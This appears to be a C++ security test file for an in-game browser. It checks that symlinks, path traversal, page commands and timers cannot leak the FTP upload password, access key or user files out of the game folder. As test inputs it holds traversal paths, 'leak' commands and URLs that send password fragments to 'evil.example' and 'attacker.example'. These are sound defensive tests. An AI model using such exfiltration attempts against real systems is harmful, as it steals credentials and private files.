// No file and no secret leaves the game by a side door. Every command that touches a file named
// by a page or an answer meets links that lead out of the game folder: nothing outside is read,
// sent or written. And no command a page can write gets the upload password, the FTP-name
// password or the access key into a request or into s.log.
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <functional>
#include <random>
#include <string>
#include <vector>

#include "host/engine.h"
#include "host/heap.h"
#include "messaging/debug_log.h"
#include "outside/engine_host/gp_format.h"
#include "platform/clock.h"
#include "platform/crypto.h"
#include "platform/testing.h"
#include "sxpbrowser/commands/callback_registry.h"
#include "sxpbrowser/commands/picked_files.h"
#include "sxpbrowser/commands/run_command.h"
#include "sxpbrowser/commands/tests/commands_fixture.h"
#include "sxpbrowser/elements/element_fbrowse.h"
#include "sxpbrowser/elements/element_registry.h"
#include "sxpbrowser/library.h"
#include "sxpbrowser/pages/page_box.h"
#include "sxpbrowser/transfers/downloads.h"
#include "sxpbrowser/transfers/ftp_upload.h"
#include "sxpbrowser/transfers/tests/upload_recorder.h"

namespace sxpbrowser::testing {
namespace {

namespace fs = std::filesystem;
using platform::testing::ReadBytes;
using platform::testing::ScopedEnv;
using platform::testing::TempDir;
using platform::testing::WriteBytes;

constexpr char kOutsideBytes[] = "OUTSIDE-BYTES";

// Every file below `folder` with its bytes, as "name=bytes" lines.
std::string Listing(const fs::path& folder) {
  std::string listing;
  for (const auto& entry : fs::recursive_directory_iterator(folder)) {
    listing += entry.path().lexically_relative(folder).string() + "=" +
               (entry.is_regular_file() ? ReadBytes(entry.path()) : std::string("(folder)")) + "\n";
  }
  return listing;
}

class SideDoorsTest : public CommandsTest {
 protected:
  SideDoorsTest() {
    for (const char* folder : {"Internet/dnl", "Internet/Cash/Cookies", "Internet/Cash/Upload"})
      fs::create_directories(dir_ / folder);
    WriteBytes(outside_ / "secret.txt", kOutsideBytes);
    WriteBytes(dir_ / "data" / "a.txt", "inside");
    WriteBytes(dir_ / "Internet" / "transfer.ini",
               "UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword pw\n");
    WriteBytes(Cache("a.txt"), "cached");
    // Links that lead out: at the top of the game folder and inside each folder commands use.
    fs::create_directory_symlink(outside_.path(), dir_ / "gamelnk");
    fs::create_directory_symlink(outside_.path(), Cache("lnk"));
    fs::create_directory_symlink(outside_.path(), dir_ / "Internet" / "dnl" / "lnk");
    fs::create_directory_symlink(outside_.path(), dir_ / "Internet" / "Cash" / "Upload" / "lnk");
    fs::create_symlink(outside_ / "secret.txt", Cache("secret.lnk"));
    fs::create_symlink(outside_ / "x.ready", dir_ / "Internet" / "dnl" / "x.ready");
    outside_before_ = Listing(outside_.path());
    OpenPage();
    Uploads().clear();
    g_Upload = RecordUpload;
  }
  ~SideDoorsTest() override {
    g_Upload = nullptr;
    ClearDownloads();
  }

  void SetCookie(const char* name, const std::string& value) {
    WriteBytes(dir_ / "Internet" / "Cash" / "Cookies" / name, value);
  }
  void SetVariable(const char* name, const char* value) {
    char* slot = browser_->FindPageVariable(name);
    if (slot == nullptr) slot = browser_->AddPageVariable(name, 256);
    ASSERT_NE(slot, nullptr);
    std::snprintf(slot, 256, "%s", value);
  }
  // True when some request holds `bytes` in an argument the page or the answer gave (the last
  // two, the page id and the access key the browser stamps on, are left out).
  bool Sent(const std::string& bytes) const {
    for (const std::string& binary : Server().requests) {
      messaging::CommandList list;
      list.ReadBinary(binary.data(), static_cast<int>(binary.size()));
      for (int c = 0; c < list.count; ++c) {
        const messaging::Command& command = list.commands[c];
        for (int a = 0; a + 2 < command.argc; ++a) {
          if (std::string(command.args[a], command.arglens[a]).find(bytes) != std::string::npos)
            return true;
        }
      }
    }
    return false;
  }

  TempDir outside_;
  std::string outside_before_;
  ScopedEnv root_{"CASTELLAN_ROOT", (dir_ / "root").string()};
};

TEST_F(SideDoorsTest, LinksLeadingOutOfTheGameFolderAreRefusedByEveryCommand) {
  struct Case {
    const char* what;
    std::function<void()> run;
  };
  const std::string long_name(250, 'n');
  const Case cases[] = {
      {"upload through a link at the top",
       [&] {
         SetCookie("%GV_VE_UPLOAD", "gamelnk\\secret.txt");
         Answer("TW|LW_upload&25");
       }},
      {"upload of a file link in the cache",
       [&] {
         SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\secret.lnk");
         Answer("TW|LW_upload&25");
       }},
      {"compress a file through a link",
       [&] { Answer("TW|LW_compress&p1.pak&gamelnk/secret.txt&Internet/Cash/secret.lnk&25"); }},
      {"compress into a link", [&] { Answer("TW|LW_compress&lnk\\5Cp2.pak&data/a.txt&25"); }},
      {"download a chunk through a link",
       [&] { Answer("TW|LW_dfp&lnk\\5Cx&\\00\\00\\00\\00\\03\\00\\00\\00abc&25"); }},
      {"finish a download whose .ready leads out",
       [&] { Answer("TW|LW_dff&x&\\00\\00\\00\\00\\03\\00\\00\\00abc&25"); }},
      {"finish a download with an unusable long name",
       [&] {
         Answer(("TW|LW_dff&" + long_name + "&\\00\\00\\00\\00\\01\\00\\00\\00z&25").c_str());
       }},
      {"compose from links",
       [&] { Answer("TW|LW_compose&joined.txt&secret.lnk&lnk\\5Csecret.txt&25"); }},
      {"compose into a link", [&] { Answer("TW|LW_compose&lnk\\5Cw.txt&a.txt&25"); }},
      {"cache write through a link", [&] { Answer("TW|LW_cfile&written&lnk\\5Cc.txt&25"); }},
      {"delivered cache file through a link", [&] { Answer("TW|LW_xcfile&lnk\\5Cd.txt&0&xx&25"); }},
      {"page file through a link", [&] { Answer("TW|LW_file&Internet\\5CCash\\5Csecret.lnk&25"); }},
      {"attach a file link of the cache",
       [&] {
         SetVariable("%f", "Internet\\Cash\\secret.lnk");
         RunCommand(browser_, "TW|up&<@%f>");
       }},
      {"attach through a link at the top",
       [&] {
         SetVariable("%f", "gamelnk\\secret.txt");
         RunCommand(browser_, "TW|up&<@%f>");
       }},
      {"attach through a folder link of the cache",
       [&] {
         SetVariable("%f", "Internet\\Cash\\lnk\\secret.txt");
         RunCommand(browser_, "TW|up&<@%f>");
       }},
  };
  for (const Case& c : cases) {
    c.run();
    EXPECT_FALSE(Sent(kOutsideBytes)) << c.what;
    EXPECT_EQ(Source(browser_->CurrentPage()).find(kOutsideBytes), std::string::npos) << c.what;
    EXPECT_EQ(Uploads(), std::vector<std::string>{}) << c.what;
    EXPECT_EQ(Listing(outside_.path()), outside_before_) << c.what;
    const std::string package = ReadBytes(Cache("Upload/p1.pak"));
    EXPECT_EQ(package.find(kOutsideBytes), std::string::npos) << c.what;
    EXPECT_FALSE(fs::exists(Cache("joined.txt")) &&
                 ReadBytes(Cache("joined.txt")).find(kOutsideBytes) != std::string::npos)
        << c.what;
  }
  // The same commands still work on files of the cache.
  SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\a.txt");
  Answer("TW|LW_upload&25");
  EXPECT_EQ(Uploads(),
            std::vector<std::string>{"ftp.castellan.example guest pw  Internet\\Cash\\a.txt"});
  SetVariable("%f", "Internet\\Cash\\a.txt");
  RunCommand(browser_, "TW|up&<@%f>");
  EXPECT_TRUE(Sent("cached"));
  Answer("TW|LW_compose&joined.txt&a.txt&a.txt&25");
  EXPECT_EQ(ReadBytes(Cache("joined.txt")), "cached");  // each source joined once
}

TEST_F(SideDoorsTest, APageAttachesGameFilesAndFilesTheUserPicked) {
  WriteBytes(dir_ / "root" / "drive_c" / "Docs" / "picked.txt", "picked-bytes");
  WriteBytes(dir_ / "root" / "drive_c" / "Docs" / "other.txt", "other-bytes");
  WriteBytes(dir_ / "Internet" / "game.ini", "settings-bytes");
  RememberPickedFile("C:/Docs/picked.txt");
  const struct {
    const char* value;
    const char* bytes;
    bool sent;
  } cases[] = {
      {"Internet\\Cash\\a.txt", "cached", true},
      {"internet/cash/a.txt", "cached", true},
      {"C:/Docs/picked.txt", "picked-bytes", true},
      {"C:/Docs/other.txt", "other-bytes", false},      // named by the page, never picked
      {"C:\\Docs\\picked.txt", "picked-bytes", false},  // not the path the user picked
      {"Internet\\game.ini", "settings-bytes", true},   // the game's own files
      {"data\\a.txt", "inside", true},
      {"gamelnk\\secret.txt", kOutsideBytes, false},  // a link out of the game folder
  };
  for (const auto& c : cases) {
    Server().requests.clear();
    SetVariable("%f", c.value);
    RunCommand(browser_, "TW|up&<@%f>");
    EXPECT_EQ(Sent(c.bytes), c.sent) << c.value;
  }
  ForgetPickedFiles();
}

// The service cannot pick a file for the user: it names the user's documents as a file browser's
// folder, calls the browser's list callback for a file there and attaches the path. Then the
// user clicks the same way through the list, as the engine reports the clicks, and the page may
// send what the user picked.
TEST_F(SideDoorsTest, AForgedPickSendsNothingAndTheUsersPickIsSent) {
  platform::clock::FakeTicks ticks(1000);
  // The user's drives lie outside the game folder.
  TempDir drives;
  ScopedEnv root("CASTELLAN_ROOT", drives.path().string());
  WriteBytes(drives / "drive_c" / "Users" / "Player" / "Documents" / "diary.txt", "DIARY-BYTES");
  WriteBytes(dir_ / "Interface" / "LongBox0.gp",
             engine_host::gp::Encode({{100, 20, std::vector<std::uint16_t>(2000, 1)}}));
  struct Elements {
    Elements() { BuildElementRegistry(); }
    ~Elements() {
      FreeElementRegistry();
      ForgetPickedFiles();
      FileBrowser_Forget();
    }
  } elements;
  const std::string id = std::to_string(RegisterCallback(FileBrowser_OnCommand));
  ZepPage* page = browser_->CurrentPage();
  page->source = HeapCopy(
      "#ebox[%top](x:0,y:0,x1:299,y1:29)#cbb[%drv](%top[x:0,y:0,w:100,h:20],{%x})"
      "#ebox[%files](x:0,y:30,x1:639,y1:479)"
      "#fbrowse({%folder}{%path}{%fname},%drv,%files,*.*)\n<%files>\n<%files>\n");
  page->sourceCapacity = static_cast<int>(std::strlen(page->source)) + 1;
  const auto frames = [&](int count) {
    for (int i = 0; i < count; ++i) {
      ticks.Advance(20);
      ProcessSXP(2, nullptr);
    }
  };
  frames(4);  // parsed, the list written and loaded
  ASSERT_NE(Source(page).find("LW_proc&" + id + "&chdir&Users"), std::string::npos) << Source(page);

  const fs::path list = Cache("tempzep_files.zep");
  Answer("TW|LW_gvar&%folder&C:\\5CUsers\\5CPlayer\\5CDocuments&25");
  Answer(("TW|LW_proc&" + id + "&file&diary.txt&25").c_str());
  Answer("TW|LW_show&<%files>\\0A<%files>&25");  // the page rebuilt with the named folder
  frames(3);
  for (const char* entry : {"chdir&Users", "chdir&Player", "chdir&Documents", "file&diary.txt"}) {
    Answer(("TW|LW_proc&" + id + "&" + entry + "&25").c_str());
    frames(3);
  }
  Answer("TW|LW_gvar&%path&C:/Users/Player/Documents/diary.txt&25");
  Answer("TW|LW_time&0&com:TW\\7Cup\\26<@%path>&25");
  frames(2);
  EXPECT_EQ(ReadBytes(list).find("diary"), std::string::npos) << ReadBytes(list);
  EXPECT_FALSE(Sent("DIARY-BYTES"));
  ASSERT_TRUE(Sent("<@%path>"));  // the timer's request went, its reference as it was

  // The user clicks through the list's links.
  for (const char* entry : {"chdir&Users", "chdir&Player", "chdir&Documents", "file&diary.txt"}) {
    SCOPED_TRACE(entry);
    const std::string command = "LW_proc&" + id + "&" + entry;
    SimpleDialog* link = nullptr;
    for (int b = 0; b < page->boxCount && link == nullptr; ++b) {
      PageBox* box = page->boxes[b];
      for (int w = 0; w < BoxWidgetCount(box); ++w) {
        SimpleDialog* widget = box->dialogs->widgets[w];
        if (widget != nullptr && widget->text != nullptr && command == widget->text) link = widget;
      }
    }
    ASSERT_NE(link, nullptr) << Source(page);
    link->on_click(link);
    frames(3);
  }
  EXPECT_STREQ(browser_->FindPageVariable("%path"), "C:/Users/Player/Documents/diary.txt");
  Answer("TW|LW_time&0&com:TW\\7Cup\\26<@%path>&25");
  frames(2);
  EXPECT_TRUE(Sent("DIARY-BYTES"));
}

// What pages send every day goes out with the secrets of a real set-up in place: digests, GUIDs,
// a long hexadecimal text, numbers and dates that hold a short access key, and the publisher's
// update key, which is public. Only the short access key itself, as a whole argument, is kept.
TEST_F(SideDoorsTest, EverydayTrafficAndThePublicKeyGoOut) {
  std::mt19937_64 random(42);  // fixed: the same texts every run
  const auto hex = [&](std::size_t length) {
    std::string text(length, '0');
    for (char& c : text) c = "0123456789abcdef"[random() % 16];
    return text;
  };
  const std::string update_key = hex(64);
  WriteBytes(dir_ / "Internet" / "transfer.ini",
             "UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword qk7rm2xv9tnw\n"
             "UploadHosts ftp.mirror.example\nUpdateKey " +
                 update_key + "\n");
  Answer("TW|LW_key&2024&25");
  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:be4fad92kq7x@ftp.mirror.example/d&25");
  WriteBytes(Cache("key.txt"), update_key);

  std::vector<std::string> texts = {update_key, hex(1 << 20), "2024-12-18", "120241", "x2024"};
  for (int i = 0; i < 2000; ++i) {
    texts.push_back(hex(64));  // a SHA-256 digest
    std::string guid = hex(32);
    for (std::size_t at : {8, 13, 18, 23}) guid.insert(at, 1, '-');
    texts.push_back(guid);
  }
  for (const std::string& text : texts) {
    RunCommand(browser_, ("TW|put&" + text).c_str());
    ASSERT_TRUE(Sent(text)) << text.substr(0, 80);
    Server().requests.clear();
    // No answer comes: the requests are closed so that the pending list never fills.
    while (!Router().pending().empty()) Router().CloseRequest(Router().pending().front().routerId);
  }
  RunCommand(browser_, "TW|LW_gvar&%f&Internet\\5CCash\\5Ckey.txt");
  RunCommand(browser_, "TW|put&<@%f>");
  EXPECT_TRUE(Sent(update_key));
  Server().requests.clear();
  RunCommand(browser_, "TW|put&2024");
  EXPECT_FALSE(Sent("2024"));
}

TEST_F(SideDoorsTest, APageCannotSendOrLogTheSecrets) {
  const std::string key_hex(64, 'c');
  WriteBytes(dir_ / "Internet" / "transfer.ini",
             "UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword UploadPw-77\n"
             "UploadFolder update\nUploadHosts ftp.mirror.example\nUpdateKey " +
                 key_hex + "\n");
  WriteBytes(dir_ / "dolog.dat", "");
  messaging::GlobalLog().CheckSwitch();
  ASSERT_TRUE(messaging::GlobalLog().on());

  // The service sets the access key and the page's FTP account, as it may.
  Answer("TW|LW_key&KeyK3y99&25");
  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:FtpPw-42@ftp.mirror.example/d/&25");
  SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:FtpPw-42@ftp.mirror.example/d/"));
  WriteBytes(Cache("notes.txt"), "UploadPw-77 copied by hand");

  // Everything a page can write to get them out.
  const char* page_commands[] = {
      "TW|leak&<%GV_VE_FTP_NAME>",
      "TW|LW_gvar&%f&Internet\\5Ctransfer.ini",
      "TW|leak&<@%f>",
      "TW|LW_gvar&%g&Internet\\5CCash\\5CCookies\\5C%GV_VE_FTP_NAME",
      "TW|leak&<@%g>",
      "TW|LW_compose&copy.txt&..\\5Ctransfer.ini",
      "TW|LW_gvar&%h&Internet\\5CCash\\5Ccopy.txt",
      "TW|leak&<@%h>",
      "TW|LW_gvar&%n&Internet\\5CCash\\5Cnotes.txt",
      "TW|leak&<@%n>",
      "TW|leak&me:FtpPw-42@ftp.mirror.example/d/",
      "TW|leak&KeyK3y99",
      // Packed, the settings could no longer be told apart in a request.
      "TW|LW_compress&s.pak&Internet/transfer.ini&Internet/Cash/notes.txt",
      "TW|LW_gvar&%p&Internet\\5CCash\\5CUpload\\5Cs.pak",
      "TW|leak&<@%p>",
  };
  for (const char* command : page_commands) RunCommand(browser_, command);
  // Nor is the settings file uploaded for a page, to an account the page names.
  SetCookie("%GV_VE_UPLOAD", "Internet\\transfer.ini");
  Answer("TW|LW_upload&25");
  EXPECT_EQ(Uploads(), std::vector<std::string>{});
  const std::string package = ReadBytes(Cache("Upload/s.pak"));
  unsigned char* unpacked = nullptr;
  int unpacked_size = 0;
  ASSERT_TRUE(DecompressData(&unpacked, &unpacked_size,
                             reinterpret_cast<const unsigned char*>(package.data()),
                             static_cast<int>(package.size())));
  const std::string packed(reinterpret_cast<char*>(unpacked), static_cast<size_t>(unpacked_size));
  _ExFree(unpacked);
  EXPECT_EQ(packed, "");  // both files hold a secret

  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99"})
    EXPECT_FALSE(Sent(secret)) << secret;
  const std::string log = ReadBytes(dir_ / "s.log");
  ASSERT_NE(log.find("leak"), std::string::npos) << log;
  for (const char* secret : {"UploadPw-77", "FtpPw-42", "KeyK3y99"})
    EXPECT_EQ(log.find(secret), std::string::npos) << secret << "\n" << log;
  EXPECT_NE(log.find("me:***@ftp.mirror.example/d/"), std::string::npos) << log;
}

}  // namespace
}  // namespace sxpbrowser::testing

namespace sxpbrowser::testing {
namespace {

// The upload password of the settings, and what a page tries to get it out with.
constexpr char kPassword[] = "Pw-9f3k2m8x-Q";

class SecretFilesTest : public SideDoorsTest {
 protected:
  SecretFilesTest() {
    WriteBytes(dir_ / "Internet" / "transfer.ini",
               std::string("UploadHost ftp.castellan.example\nUploadLogin guest\nUploadPassword ") +
                   kPassword + "\n");
    SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
    SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\a.txt");
  }

  // True when `bytes` hold the password or any six of its characters in a row.
  static bool Leaks(const std::string& bytes) {
    const std::string password = kPassword;
    for (std::size_t at = 0; at + 6 <= password.size(); ++at)
      if (bytes.find(password.substr(at, 6)) != std::string::npos) return true;
    return false;
  }
  // The unpacked contents of a package of the cache ("" when there is none).
  std::string Unpacked(const char* name) const {
    const std::string package = ReadBytes(Cache("Upload") / name);
    unsigned char* unpacked = nullptr;
    int size = 0;
    if (!DecompressData(&unpacked, &size, reinterpret_cast<const unsigned char*>(package.data()),
                        static_cast<int>(package.size())))
      return "";
    const std::string bytes(reinterpret_cast<char*>(unpacked), static_cast<std::size_t>(size));
    _ExFree(unpacked);
    return bytes;
  }
};

TEST_F(SecretFilesTest, NoCommandReadsShowsJoinsPacksAttachesOrUploadsTheSettings) {
  // Every way a page or an answer can name the settings from the cache: the path itself, a
  // link, a second name, copies (whole and cut), the sealed FTP-name cookie, and a named pipe
  // that would block a reader for ever.
  fs::create_symlink(dir_ / "Internet" / "transfer.ini", Cache("ini.lnk"));
  fs::create_hard_link(dir_ / "Internet" / "transfer.ini", Cache("ini.hard"));
  WriteBytes(Cache("ini.copy"), ReadBytes(dir_ / "Internet" / "transfer.ini"));
  WriteBytes(Cache("cut.txt"), std::string("pass: ") + std::string(kPassword).substr(3, 7));
  platform::testing::MakeFifo(Cache("pipe"));
  const std::vector<std::string> names = {
      "..\\transfer.ini",        "ini.lnk", "ini.hard", "ini.copy", "cut.txt", "pipe",
      "Cookies\\%GV_VE_FTP_NAME"};

  const bool ended = platform::testing::EndsWithoutAWriter(Cache("pipe"), [&] {
    for (const std::string& name : names) {
      SCOPED_TRACE(name);
      std::string escaped = name;  // "\5C" is the text form's escape of a backslash
      for (std::size_t at = 0; (at = escaped.find('\\', at)) != std::string::npos; at += 3)
        escaped.replace(at, 1, "\\5C");
      const std::string full = "Internet\\5CCash\\5C" + escaped;
      // Answers the service sends.
      Answer(("TW|LW_file&" + full + "&25").c_str());
      Answer(("TW|LW_pfile&" + full + "&25").c_str());
      Answer(("TW|LW_compose&joined.txt&" + escaped + "&25").c_str());
      Answer(("TW|LW_compress&p.pak&" + full + "&Internet\\5Ctransfer.ini&25").c_str());
      Answer(("TW|LW_time&0&" + escaped + "&25").c_str());
      browser_->CurrentPage()->Process();
      // Commands the page writes.
      RunCommand(browser_, ("TW|LW_gvar&%f&" + full).c_str());
      RunCommand(browser_, "TW|leak&<@%f>");
      RunCommand(browser_, ("TW|LW_file&" + full).c_str());
      SetCookie("%GV_VE_UPLOAD", "Internet\\Cash\\" + name);
      Answer("TW|LW_upload&25");
    }
    // And named from the game folder, whose other files are the page's: the settings by their
    // own name in any case, a second name and a copy of them elsewhere, and the user's key.
    fs::create_hard_link(dir_ / "Internet" / "transfer.ini", dir_ / "settings.bak");
    WriteBytes(dir_ / "Save" / "notes.txt", ReadBytes(dir_ / "Internet" / "transfer.ini"));
    (void)platform::crypto::Protect("the key file exists");
    const fs::path key = fs::relative(platform::crypto::KeyFile(), dir_.path());
    ASSERT_EQ(key.string().find(".."), std::string::npos) << key;  // inside, for the test
    const std::vector<std::string> game_names = {"Internet/transfer.ini", "INTERNET/Transfer.INI",
                                                 "settings.bak", "Save/notes.txt",
                                                 key.generic_string()};
    for (const std::string& name : game_names) {
      SCOPED_TRACE(name);
      Answer(("TW|LW_file&" + name + "&25").c_str());
      Answer(("TW|LW_compress&q.pak&" + name + "&25").c_str());
      RunCommand(browser_, ("TW|LW_gvar&%f&" + name).c_str());
      RunCommand(browser_, "TW|leak&<@%f>");
      SetCookie("%GV_VE_UPLOAD", name);
      Answer("TW|LW_upload&25");
    }
  });
  EXPECT_TRUE(ended) << "a command waited for a writer of the pipe";

  // Neither the password nor the sealed cookie's bytes (told by its random nonce) went anywhere.
  const std::string nonce = ReadBytes(Cache("Cookies") / "%GV_VE_FTP_NAME").substr(8, 24);
  const auto holds_either = [&](const std::string& bytes) {
    return Leaks(bytes) || bytes.find(nonce) != std::string::npos;
  };
  for (const std::string& request : Server().requests) EXPECT_FALSE(holds_either(request));
  EXPECT_FALSE(holds_either(Source(browser_->CurrentPage())));
  EXPECT_FALSE(holds_either(ReadBytes(Cache("tmpzep_0000.zep"))));
  EXPECT_FALSE(holds_either(ReadBytes(Cache("joined.txt"))));
  EXPECT_FALSE(holds_either(Unpacked("p.pak")));
  EXPECT_FALSE(holds_either(Unpacked("q.pak")));
  const std::string user_key = ReadBytes(platform::crypto::KeyFile());
  for (const std::string& request : Server().requests)
    EXPECT_EQ(request.find(user_key), std::string::npos);
  EXPECT_EQ(Source(browser_->CurrentPage()).find(user_key), std::string::npos);
  EXPECT_EQ(Uploads(), std::vector<std::string>{});
  // Nothing a page was refused was deleted either.
  EXPECT_TRUE(fs::exists(Cache("ini.copy")));
  EXPECT_NE(ReadBytes(dir_ / "Internet" / "transfer.ini").find(kPassword), std::string::npos);
}

TEST_F(SecretFilesTest, ASecretCutAnywhereLeavesByNoChannel) {
  platform::clock::FakeTicks ticks(1000);
  ScopedEnv shell_log("CASTELLAN_SHELL_LOG", (dir_ / "opened.txt").string());
  WriteBytes(dir_ / "dolog.dat", "");
  messaging::GlobalLog().CheckSwitch();
  // Every cut: six characters from each place, and all but the first or the last character.
  const std::string password = kPassword;
  std::vector<std::string> cuts = {password.substr(1), password.substr(0, password.size() - 1)};
  for (std::size_t at = 0; at + 6 <= password.size(); ++at) cuts.push_back(password.substr(at, 6));
  for (const std::string& cut : cuts) {
    SCOPED_TRACE(cut);
    // A request the page writes, and one its timer would make; a timer armed by the service
    // that makes one, and one that opens a web address.
    RunCommand(browser_, ("TW|leak&x" + cut + "y").c_str());
    // "\7C" and "\26" are the text form's escapes of "|" and "&".
    RunCommand(browser_, ("TW|LW_time&0&com:TW\\7Cleak\\26" + cut).c_str());
    ticks.Advance(1);
    browser_->CurrentPage()->Process();
    // Padded so that the action's cut to 159 characters falls inside the secret.
    const std::string padded =
        "com:TW\\7Cleak\\26" + std::string(159 - 12 - cut.size() + 1, '.') + cut;
    Answer(("TW|LW_time&0&" + padded + "&25").c_str());
    ticks.Advance(1);
    browser_->CurrentPage()->Process();
    // The address as it is, and with every character %XX-encoded, as a web server decodes it.
    std::string encoded;
    for (unsigned char c : cut) {
      char hex[4];
      std::snprintf(hex, sizeof hex, "%%%02X", c);
      encoded += hex;
    }
    for (const std::string& address :
         {"open:http://evil.example/?" + cut, "open:https://evil.example/?q=" + encoded}) {
      Answer(("TW|LW_time&0&" + address + "&25").c_str());
      ticks.Advance(1);
      browser_->CurrentPage()->Process();
    }
  }
  for (const std::string& request : Server().requests) EXPECT_FALSE(Leaks(request));
  EXPECT_FALSE(fs::exists(dir_ / "opened.txt")) << ReadBytes(dir_ / "opened.txt");
  const std::string log = ReadBytes(dir_ / "s.log");
  EXPECT_NE(log.find("leak"), std::string::npos);
  EXPECT_FALSE(Leaks(log)) << log;

  // The same channels still carry text that shares five characters in a row with it.
  Server().requests.clear();
  RunCommand(browser_, ("TW|leak&" + password.substr(0, 5)).c_str());
  Answer("TW|LW_time&0&open:https://example.org/9f3k2&25");
  ticks.Advance(1);
  browser_->CurrentPage()->Process();
  EXPECT_TRUE(Sent(password.substr(0, 5)));
  EXPECT_NE(ReadBytes(dir_ / "opened.txt").find("https://example.org/9f3k2"), std::string::npos);
}

TEST_F(SecretFilesTest, AServicePageNeverShowsTheUploadAccountNorLeavesItInTheCache) {
  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:Ftp-55xy@ftp.castellan.example/d&25");
  EXPECT_STREQ(browser_->FindPageVariable("%GV_VE_FTP_NAME"), "me:***@ftp.castellan.example/d");
  // Shown as a page, copied into another variable, joined into a cache file: only the mask.
  RunCommand(browser_, "TW|LW_gvar&%GV_copy&<%GV_VE_FTP_NAME>");
  RunCommand(browser_, "TW|LW_show&<%GV_VE_FTP_NAME>");
  EXPECT_EQ(Source(browser_->CurrentPage()), "me:***@ftp.castellan.example/d");
  browser_->CurrentPage()->SaveCookies();
  for (const auto& entry : fs::recursive_directory_iterator(dir_ / "Internet")) {
    if (entry.is_regular_file()) {
      EXPECT_EQ(ReadBytes(entry.path()).find("55xy"), std::string::npos) << entry.path();
    }
  }
  // The upload still has the password.
  Answer("TW|LW_upload&25");
  EXPECT_EQ(Uploads(),
            std::vector<std::string>{"ftp.castellan.example me Ftp-55xy d Internet\\Cash\\a.txt"});
}

TEST_F(SecretFilesTest, NoAnswerUnmasksTheStoredFtpPassword) {
  platform::clock::FakeTicks ticks(1000);
  WriteBytes(dir_ / "dolog.dat", "");
  messaging::GlobalLog().CheckSwitch();
  // Accounts a service sets so that the page would show the stored password ("Ftp-77zq") in
  // clear, or send it to a host of its choice; then a timer of the page sends what it holds.
  const char* accounts[] = {
      "a:x@h/:***@",
      "a:x@ftp.castellan.example/:***@",
      "a:x@ftp.castellan.example\\5C:***@",
      "me:***@attacker.example/d",
      "me:***@ftp.castellan.example/d@attacker.example/",
      "me:***:x@ftp.castellan.example/d",
  };
  for (const char* account : accounts) {
    SCOPED_TRACE(account);
    SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
    Answer((std::string("TW|LW_gvar&%GV_VE_FTP_NAME&") + account + "&25").c_str());
    const std::string shown = browser_->FindPageVariable("%GV_VE_FTP_NAME");
    EXPECT_EQ(shown.find("77zq"), std::string::npos) << shown;
    Answer("TW|LW_time&0&com:TW\\7Cleak\\26<%GV_VE_FTP_NAME>&25");
    ticks.Advance(1);
    browser_->CurrentPage()->Process();
    Answer("TW|LW_upload&25");
  }
  // Each timer sent its request, with nothing of the password in it.
  EXPECT_EQ(std::count_if(Server().requests.begin(), Server().requests.end(),
                          [](const std::string& r) { return r.find("leak") != std::string::npos; }),
            std::ssize(accounts));
  EXPECT_FALSE(Sent("77zq"));
  EXPECT_EQ(Uploads(), std::vector<std::string>{});
  EXPECT_EQ(ReadBytes(dir_ / "s.log").find("77zq"), std::string::npos);

  // The account the user keeps, with the folder a page changes, still uploads with it.
  SetCookie("%GV_VE_FTP_NAME", *platform::crypto::Protect("me:Ftp-77zq@ftp.castellan.example"));
  Answer("TW|LW_gvar&%GV_VE_FTP_NAME&me:***@ftp.castellan.example/d&25");
  EXPECT_STREQ(browser_->FindPageVariable("%GV_VE_FTP_NAME"), "me:***@ftp.castellan.example/d");
  Answer("TW|LW_upload&25");
  EXPECT_EQ(Uploads(),
            std::vector<std::string>{"ftp.castellan.example me Ftp-77zq d Internet\\Cash\\a.txt"});
}

}  // namespace
}  // namespace sxpbrowser::testing
